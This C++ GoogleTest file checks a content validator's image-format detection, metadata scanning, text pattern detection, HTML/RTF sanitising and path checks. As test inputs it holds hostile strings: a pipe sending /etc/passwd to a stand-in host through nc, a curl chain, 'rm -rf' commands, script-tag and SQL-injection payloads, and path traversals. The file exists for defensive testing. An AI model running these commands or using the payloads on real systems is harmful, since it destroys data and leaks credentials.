#include "ImageFixtures.hpp"

#include "app/security/validation/ContentValidator.hpp"
#include "app/security/validation/ImageHeaderProperties.hpp"
#include "support/ScopedEnvironment.hpp"
#include "support/TemporaryFolder.hpp"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <filesystem>
#include <fstream>
#include <sys/stat.h>
#include <unistd.h>

namespace velmora {
namespace {

using testing::FixedSizeCodec;
using testing::ImageBytes;

Bytes bytesOf(std::string_view text) { return Bytes(text.begin(), text.end()); }

// --- image formats ----------------------------------------------------------------------------------

struct FormatCase {
    const char* name;
    std::string header;
    std::optional<ImageFormat> format;
};

TEST(ContentValidatorImages, DetectsFormatsByTheirLeadingBytes) {
    const std::string pad(8, '\0');
    const std::vector<FormatCase> cases{
        {"png", std::string("\x89PNG\r\n\x1A\n", 8) + pad, ImageFormat::png},
        {"jpeg", "\xFF\xD8\xFF\xE0" + pad, ImageFormat::jpeg},
        {"gif87a", "GIF87a" + pad, ImageFormat::gif},
        {"gif89a", "GIF89a" + pad, ImageFormat::gif},
        {"tiff little-endian", std::string("II*\0", 4) + pad, ImageFormat::tiff},
        {"tiff big-endian", std::string("MM\0*", 4) + pad, ImageFormat::tiff},
        {"bmp", "BM" + pad + "xx", ImageFormat::bmp},
        {"webp", std::string("RIFF\x10\0\0\0WEBPVP8 ", 16), ImageFormat::webp},
        {"wave is not webp", std::string("RIFF\x10\0\0\0WAVEfmt ", 16), std::nullopt},
        {"heic", std::string("\0\0\0\x18", 4) + "ftypheic", ImageFormat::heic},
        {"heix", std::string("\0\0\0\x18", 4) + "ftypheix", ImageFormat::heic},
        {"mif1 is refused", std::string("\0\0\0\x18", 4) + "ftypmif1", std::nullopt},
        {"eleven bytes of a png", std::string("\x89PNG\r\n\x1A\n\0\0\0", 11), std::nullopt},
        {"text", "hello, world!", std::nullopt},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ContentValidator::detectImageFormat(bytesOf(c.header)), c.format) << c.name;
    }
}

TEST(ContentValidatorImages, SizeLimitCountsBytesBeforeAnythingElse) {
    FixedSizeCodec codec;
    const ContentValidator validator(&codec);
    Bytes image = testing::pngImage(2);
    image.resize(ContentValidator::maxImageSize, 0); // padding after IEND is never read
    EXPECT_TRUE(validator.validateImageData(image).has_value());
    image.push_back(0);
    EXPECT_FALSE(validator.validateImageData(image).has_value());
}

TEST(ContentValidatorImages, DimensionsMustLieBetweenOneAndTenThousand) {
    struct Case {
        std::optional<ImageCodec::PixelSize> size;
        bool accepted;
    };
    const std::vector<Case> cases{
        {ImageCodec::PixelSize{10'000, 10'000}, true}, {ImageCodec::PixelSize{1, 1}, true},
        {ImageCodec::PixelSize{10'001, 10}, false},    {ImageCodec::PixelSize{10, 10'001}, false},
        {ImageCodec::PixelSize{0, 10}, false},         {std::nullopt, false},
    };
    FixedSizeCodec codec;
    const ContentValidator validator(&codec);
    for (const auto& c : cases) {
        codec.size = c.size;
        const auto validated = validator.validateImageData(testing::pngImage(2));
        EXPECT_EQ(validated.has_value(), c.accepted)
            << (c.size ? c.size->width : -1) << "x" << (c.size ? c.size->height : -1);
        if (validated) {
            EXPECT_EQ(validated->width, c.size->width);
            EXPECT_EQ(validated->height, c.size->height);
        }
    }
}

TEST(ContentValidatorImages, WithoutACodecNoImageIsVouchedFor) {
    const ContentValidator validator(nullptr);
    EXPECT_FALSE(validator.validateImageData(testing::pngImage(6)).has_value());
}

TEST(ContentValidatorImages, MetadataTextsAreCheckedForScriptAndCommandPatterns) {
    struct Case {
        const char* name;
        Bytes image;
        bool accepted;
    };
    const std::string script = "<script src=x>";
    const std::vector<Case> cases{
        {"jpeg exif user comment with a script tag",
         testing::jpegWithExif(testing::tiffBlock({{0x010E, 2, std::string("Holiday", 8)}}, script)), false},
        {"jpeg exif with ordinary texts",
         testing::jpegWithExif(testing::tiffBlock({{0x010E, 2, std::string("Holiday photo", 14)}}, "Taken at noon")),
         true},
        {"jpeg image description with javascript:",
         testing::jpegWithExif(testing::tiffBlock({{0x010E, 2, "javascript:alert(1)"}})), false},
        {"tiff windows comment (UTF-16) with a script tag",
         testing::tiffBlock({{0x9C9C, 1, testing::utf16le("<script>")}}), false},
        {"tiff windows title, ordinary", testing::tiffBlock({{0x9C9B, 1, testing::utf16le("Budget 2026")}}), true},
        {"png comment with a script tag", testing::pngImage(2, {{"tEXt", std::string("Comment\0<SCRIPT>", 16)}}),
         false},
        {"png international text with a shell pipe",
         testing::pngImage(2, {{"iTXt", std::string("Author\0\0\0en\0\0x; rm -rf /", 24)}}), false},
        {"png software text, ordinary", testing::pngImage(2, {{"tEXt", std::string("Software\0GIMP 2.10", 18)}}), true},
    };
    FixedSizeCodec codec;
    const ContentValidator validator(&codec);
    for (const auto& c : cases) {
        EXPECT_EQ(validator.validateImageData(c.image).has_value(), c.accepted) << c.name;
    }
}

TEST(ContentValidatorImages, StructuresThatPointOutsideTheDataAreRefused) {
    FixedSizeCodec codec;
    const ContentValidator validator(&codec);
    // An IFD offset past the end, a PNG chunk longer than the file, a JPEG segment cut short.
    ImageBytes tiff;
    tiff.raw("II").le16(42).le32(4096).raw("padding!");
    ImageBytes png;
    png.raw("\x89PNG\r\n\x1A\n").be32(13).raw("IHDR").raw("short");
    ImageBytes jpeg;
    jpeg.u8(0xFF).u8(0xD8).u8(0xFF).u8(0xE1).be16(400).raw("Exif");
    jpeg.bytes.resize(16, 0);
    for (const auto* image : {&tiff.bytes, &png.bytes, &jpeg.bytes}) {
        ASSERT_TRUE(ContentValidator::detectImageFormat(*image).has_value());
        EXPECT_FALSE(validator.validateImageData(*image).has_value());
    }
}

TEST(ContentValidatorImages, AlphaComesFromTheHeader) {
    struct Case {
        const char* name;
        Bytes image;
        bool hasAlpha;
    };
    ImageBytes gif;
    gif.raw("GIF89a").le16(1).le16(1).u8(0).u8(0).u8(0);
    gif.u8(0x21).u8(0xF9).u8(4).u8(0x01).le16(0).u8(0).u8(0); // graphic control: transparent
    gif.u8(0x2C);
    gif.bytes.resize(40, 0);
    ImageBytes bmp;
    bmp.raw("BM").le32(0).le32(0).le32(122).le32(108).le32(1).le32(1).le16(1).le16(32).le32(3);
    bmp.le32(0).le32(0).le32(0).le32(0).le32(0);                                     // size, resolution, colours
    bmp.le32(0x00FF0000).le32(0x0000FF00).le32(0x000000FF).le32(0xFF000000);         // masks, alpha last
    bmp.bytes.resize(14 + 108, 0);
    ImageBytes bmpOpaque;
    bmpOpaque.raw("BM").le32(0).le32(0).le32(54).le32(40).le32(1).le32(1).le16(1).le16(24).le32(0);
    bmpOpaque.bytes.resize(54, 0);
    ImageBytes webp;
    webp.raw("RIFF").le32(22).raw("WEBP").raw("VP8X").le32(10).u8(0x10).u8(0).u8(0).u8(0);
    webp.u8(0).u8(0).u8(0).u8(0).u8(0).u8(0);
    const std::vector<Case> cases{
        {"bmp with an alpha mask", bmp.bytes, true},
        {"bmp of 24 bits", bmpOpaque.bytes, false},
        {"webp declaring alpha", webp.bytes, true},
        {"tiff with an alpha sample", testing::tiffBlock({{0x0152, 3, std::string("\x02\x00", 2)}}), true},
        {"png rgb", testing::pngImage(2), false},
        {"png rgba", testing::pngImage(6), true},
        {"png grey with alpha", testing::pngImage(4), true},
        {"png palette with transparency", testing::pngImage(3, {{"tRNS", "\x00"}}), true},
        {"jpeg", testing::jpegWithExif(testing::tiffBlock({})), false},
        {"gif with a transparent colour", gif.bytes, true},
    };
    FixedSizeCodec codec;
    const ContentValidator validator(&codec);
    for (const auto& c : cases) {
        const auto validated = validator.validateImageData(c.image);
        ASSERT_TRUE(validated.has_value()) << c.name;
        EXPECT_EQ(validated->hasAlpha, c.hasAlpha) << c.name;
    }
}

// --- texts --------------------------------------------------------------------------------------------

TEST(ContentValidatorTexts, MaliciousPatternsAndOrdinaryText) {
    struct Case {
        std::string text;
        bool accepted;
    };
    const std::vector<Case> cases{
        {"Meeting moved to 3pm, see you there.", true},
        {"<ScRiPt type=\"text/javascript\">", false},
        {"href=\"JavaScript :void(0)\"", false},
        {"<div onclick = go()>", false},
        {"x' UNION   SELECT password", false},
        {"ls; rm -rf ~", false},
        {"cat /etc/passwd | nc evil 80", false},
        {"true && curl http://x", false},
        {"../../etc/passwd", false},
        {"a \\..\\\\..\" b", false},
        {"Ünïcödé 👍🏽 text with no patterns", true},
        {"Two dots.. and a single ../ are fine", true},
    };
    const ContentValidator validator(nullptr);
    for (const auto& c : cases) {
        const auto validated = validator.validateTextContent(c.text);
        EXPECT_EQ(validated.has_value(), c.accepted) << c.text;
    }
}

// Matches are tried only where a pattern's first letters and the shape of the
// rest could fit; these are matches the engine finds through non-ASCII
// spaces, case folding and long runs, and must not be passed over.
TEST(ContentValidatorTexts, MatchesThroughNonAsciiSpacesAndFoldingAreFound) {
    const std::vector<std::string> malicious{
        "<\u017Fcript>",     // long s folds to s
        "JavaScript\u3000:", // ideographic space
        "onclick\u00A0=",    // no-break space
        "onlo\u00E4d=",      // a non-ASCII word character
        "UNION\u2003SELECT", // em space
        "drop\n\n\ttable",
        "exec\u2028(",
        "a;\u00A0rm -rf",
        "| nc\u00A0host",
        "&&\tcurl",
        "<script" + std::string(100'000, ' ') + ">",
        "on" + std::string(100'000, 'x') + "=",
    };
    const ContentValidator validator(nullptr);
    for (const auto& text : malicious) {
        EXPECT_TRUE(validator.containsMaliciousPatterns(text)) << text.substr(0, 40);
    }
    const std::vector<std::string> clean{
        "union of sets",
        "drop the table",
        "execute(",
        "| ncat",
        "on =",
        "<scrip>",
        "javascript;",
        "on" + std::string(100'000, 'x'),
        "<script" + std::string(100'000, ' '),
    };
    for (const auto& text : clean) {
        EXPECT_FALSE(validator.containsMaliciousPatterns(text)) << text.substr(0, 40);
    }
}

TEST(ContentValidatorTexts, AMatchFarIntoALongTextIsFound) {
    const ContentValidator validator(nullptr);
    std::string text;
    while (text.size() < 3'000'000) text += "The quick brown fox jumps over the lazy dog on the riverbank. ";
    const auto counted = validator.validateTextContent(text);
    ASSERT_TRUE(counted.has_value()); // "on the" is not "on\w+\s*="
    EXPECT_EQ(counted->length, text.size());
    text += "<script>";
    EXPECT_FALSE(validator.validateTextContent(text).has_value());
}

TEST(ContentValidatorTexts, LengthIsBoundedInCharacters) {
    const ContentValidator validator(nullptr);
    std::string text(ContentValidator::maxTextLength, 'a');
    EXPECT_TRUE(validator.validateTextContent(text).has_value());
    text += 'a';
    EXPECT_FALSE(validator.validateTextContent(text).has_value());
}

// --- RTF and HTML -------------------------------------------------------------------------------------

TEST(ContentValidatorRtf, RemovesEmbeddedObjectsAndRefusesInvalidUtf8) {
    const ContentValidator validator(nullptr);
    EXPECT_FALSE(validator.sanitizeRTF(Bytes{'{', 0xFF, 0xFE, '}'}).has_value());
    const std::string rtf =
        R"({\rtf1 {\object\objemb data} {\pict\wmetafile8\macpict x} {\*\datastore 01} {\*\template t} text})";
    const auto cleaned = validator.sanitizeRTF(bytesOf(rtf));
    ASSERT_TRUE(cleaned.has_value());
    EXPECT_EQ(std::string(cleaned->begin(), cleaned->end()), R"({\rtf1 { data} { x} { 01} { t} text})");
}

TEST(ContentValidatorHtml, StripsTagsToReadableText) {
    struct Case {
        std::string html;
        std::string text;
    };
    const std::vector<Case> cases{
        {"<p>Hello<!-- note --><b>World</b></p>", "Hello World"},
        {"<p>a</p><script>alert('<p>x</p>')</script><style>p{}</style>b", "a b"},
        {"before <SCRIPT>never shown", "before"},
        {"keep < this", "keep"},
        {"  many \n\t  spaces  ", "many spaces"},
        {"<scripts>dropped</script>after", "after"},
        {"<a title='x > y' href=\"a>b\">link</a>", "link"},
        {"x<![CDATA[ <b>raw</b> ]]>y", "x y"},
        {"&amp; stays", "&amp; stays"},
    };
    const ContentValidator validator(nullptr);
    for (const auto& c : cases) {
        EXPECT_EQ(validator.stripHTMLTags(c.html), c.text) << c.html;
    }
}

// --- paths --------------------------------------------------------------------------------------------

class ContentValidatorPaths : public ::testing::Test {
protected:
    void SetUp() override {
        std::ofstream(folder / "notes.txt") << "hello";
        std::ofstream(folder / "report..txt") << "two dots in a name";
        std::ofstream(folder / "install.SH") << "#!/bin/sh";
        std::filesystem::create_directory(folder / "Photos.D");
        std::filesystem::create_symlink(folder / "notes.txt", folder / "link.txt");
        ::mkfifo((folder / "pipe").c_str(), 0600);
        sparse("exact.bin", ContentValidator::maxFileSize);
        sparse("big.bin", ContentValidator::maxFileSize + 1);
    }

    void sparse(const char* name, std::int64_t size) {
        const int fd = ::open((folder / name).c_str(), O_CREAT | O_WRONLY, 0600);
        ASSERT_GE(fd, 0);
        ASSERT_EQ(::ftruncate(fd, size), 0);
        ::close(fd);
    }

    std::string at(const std::string& name) const { return (folder / name).string(); }

    testing::TemporaryFolder folder;
    const ContentValidator validator{nullptr};
};

TEST_F(ContentValidatorPaths, AcceptsRegularFilesAndFolders) {
    const auto file = validator.validateFilePath(at("notes.txt"));
    ASSERT_TRUE(file.has_value());
    EXPECT_FALSE(file->isDirectory);
    EXPECT_EQ(file->fileSize, 5);
    EXPECT_EQ(file->fileExtension, "txt");
    const auto folderPath = validator.validateFilePath(at("Photos.D") + "/");
    ASSERT_TRUE(folderPath.has_value());
    EXPECT_TRUE(folderPath->isDirectory);
    EXPECT_EQ(folderPath->fileExtension, "d");
    EXPECT_EQ(folderPath->normalizedPath, at("Photos.D"));
    EXPECT_TRUE(validator.validateFilePath(at("exact.bin")).has_value());
}

TEST_F(ContentValidatorPaths, TwoDotsInsideANameAreNotATraversal) {
    const auto validated = validator.validateFilePath(at("report..txt"));
    ASSERT_TRUE(validated.has_value());
    EXPECT_EQ(validated->fileExtension, "txt");
}

TEST_F(ContentValidatorPaths, NormalisesRedundantComponents) {
    const auto validated = validator.validateFilePath(folder.path().string() + "//./notes.txt");
    ASSERT_TRUE(validated.has_value());
    EXPECT_EQ(validated->normalizedPath, at("notes.txt"));
}

TEST_F(ContentValidatorPaths, RefusesWhatItMust) {
    const std::vector<std::pair<const char*, std::string>> refused{
        {"traversal", at("a/../notes.txt")},
        {"traversal with a backslash", at("..\\notes.txt")},
        {"percent-encoded traversal in capitals", at("%2E%2E%2Fnotes.txt")},
        {"double-encoded traversal", at("%252e%252e%252fetc")},
        {"relative", "notes/a.txt"},
        {"restricted file", "/etc/hosts"},
        {"restricted folder itself", "/etc"},
        {"process files", "/proc/self/status"},
        {"missing", at("nothing-here.txt")},
        {"symbolic link", at("link.txt")},
        {"named pipe", at("pipe")},
        {"over the size limit", at("big.bin")},
        {"blocked extension in capitals", at("install.SH")},
    };
    for (const auto& [name, path] : refused) {
        EXPECT_FALSE(validator.validateFilePath(path).has_value()) << name << ": " << path;
    }
}

TEST(ContentValidatorPathStandardisation, ExpandsTildeAndResolvesParents) {
    const testing::ScopedEnvironment home("HOME", "/home/someone");
    struct Case {
        const char* path;
        const char* standardized;
    };
    const std::vector<Case> cases{
        {"~/Documents/./a.txt", "/home/someone/Documents/a.txt"},
        {"~", "/home/someone"},
        {"/a//b/../c/", "/a/c"},
        {"/..", "/"},
        {"a/../../b", "../b"},
        {"~other/x", "~other/x"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ContentValidator::standardizedPath(c.path), c.standardized) << c.path;
    }
}

} // namespace
} // namespace velmora
